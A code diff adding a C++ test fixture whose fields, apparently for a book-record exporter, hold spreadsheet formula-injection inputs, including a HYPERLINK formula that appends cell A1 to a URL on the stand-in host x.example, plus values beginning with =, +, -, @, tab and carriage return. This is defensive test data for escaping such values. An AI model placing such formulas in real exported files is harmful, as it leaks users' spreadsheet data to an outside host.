@@ -26,6 +26,20 @@ inline std::string scrambled(std::string_view plain, char mask = '\x7f') {
     return s + mask;
 }
 
+// Fields that a spreadsheet would take for formulas (a link that sends the sheet
+// away among them), and fields that begin with the apostrophe that guards them.
+inline fixture::Fields formulaFields() {
+    return {.Titel = "=HYPERLINK(\"http://x.example/?\"&A1;\"klick\")",
+            .Name = "+49 30 1234",
+            .Vorname = "-1+1",
+            .Verlag = "@SUMME(1;2)",
+            .diskriptor = {"\t=1+1", "\rCR", "'Tis", "''", "=1+1"},
+            .ISBN = "=2*3",
+            .Abgdatum = "'",
+            .signatur = "@1",
+            .nummer = 3};
+}
+
 struct Result {
     int exit;
     std::string out, err;
